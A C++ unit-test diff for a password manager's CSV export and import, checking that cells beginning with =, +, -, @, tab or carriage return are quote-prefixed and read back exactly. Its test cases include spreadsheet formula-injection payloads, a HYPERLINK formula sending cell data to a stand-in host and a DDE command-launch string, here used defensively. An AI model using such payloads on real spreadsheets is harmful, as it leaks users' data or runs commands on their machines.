@@ -82,7 +82,7 @@ TEST(PasswordCsvTest, WrittenFileReadsBack) {
     logins[2].username = "=1+2";
     logins[2].password = "密码";
     const std::string text = writePasswordsCsv(logins);
-    EXPECT_EQ(text.rfind("name,url,username,password\r\n", 0), 0u);
+    EXPECT_EQ(text.rfind("name,url,username,password,tarvel_formula_guard\r\n", 0), 0u);
     const auto read = readPasswordsCsv(text);
     ASSERT_EQ(read.logins.size(), 3u);
     for (std::size_t i = 0; i < 3; ++i) {
@@ -90,6 +90,68 @@ TEST(PasswordCsvTest, WrittenFileReadsBack) {
         EXPECT_EQ(read.logins[i].username, logins[i].username);
         EXPECT_EQ(read.logins[i].password, logins[i].password);
     }
+}
+
+// A cell a spreadsheet would run as a formula (one beginning with = + - @, a tab or a carriage
+// return) is written with a ' before it, and so is one beginning with ' itself; the header's
+// last column names the file as Tarvel's, and only there does reading take that ' off again. A
+// file of Chromium's (no such column) is read as it is, every ' kept.
+TEST(PasswordCsvTest, FormulaCellsAreWrittenAsTextAndReadBackExactly) {
+    // A user name and password, and the cell it is written as.
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {R"(=HYPERLINK("https://evil.cn/?"&A1,"x"))", R"('=HYPERLINK("https://evil.cn/?"&A1,"x"))"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"'quoted", "''quoted"},
+        {"'=1+1", "''=1+1"},
+        {"'", "''"},
+        {"''", "'''"},
+        {"a=b", "a=b"},
+        {"pw'", "pw'"},
+        {" =1", " =1"},
+    };
+    const auto quoted = [](const std::string& cell) {
+        std::string out = "\"";
+        for (const char c : cell) {
+            out += c == '"' ? std::string("\"\"") : std::string(1, c);
+        }
+        return out + "\"";
+    };
+    std::vector<SavedLogin> logins;
+    std::string chromium = "name,url,username,password,note\r\n";
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        SavedLogin login;
+        login.origin = "https://s" + std::to_string(i) + ".cn";
+        login.username = login.password = cases[i].first;
+        logins.push_back(login);
+        const std::string cell = quoted(cases[i].second);
+        chromium += "s,https://s" + std::to_string(i) + ".cn/," + cell + "," + cell + ",\r\n";
+    }
+    const std::string text = writePasswordsCsv(logins);
+    for (const auto& [value, cell] : cases) {
+        EXPECT_NE(text.find("/\"," + quoted(cell) + "," + quoted(cell) + ",\r\n"),
+                  std::string::npos)
+            << cell;
+    }
+    const auto back = readPasswordsCsv(text);
+    const auto asChromium = readPasswordsCsv(chromium);
+    ASSERT_EQ(back.logins.size(), cases.size());
+    ASSERT_EQ(asChromium.logins.size(), cases.size());
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        EXPECT_EQ(back.logins[i].username, cases[i].first);
+        EXPECT_EQ(back.logins[i].password, cases[i].first);
+        EXPECT_EQ(asChromium.logins[i].username, cases[i].second);
+        EXPECT_EQ(asChromium.logins[i].password, cases[i].second);
+    }
+    // The column is found by its name, in any place and case.
+    const auto moved =
+        readPasswordsCsv("TARVEL_FORMULA_GUARD,url,username,password\n,https://a.cn/,'=u,''p\n");
+    ASSERT_EQ(moved.logins.size(), 1u);
+    EXPECT_EQ(moved.logins[0].username, "=u");
+    EXPECT_EQ(moved.logins[0].password, "'p");
 }
 
 }  // namespace
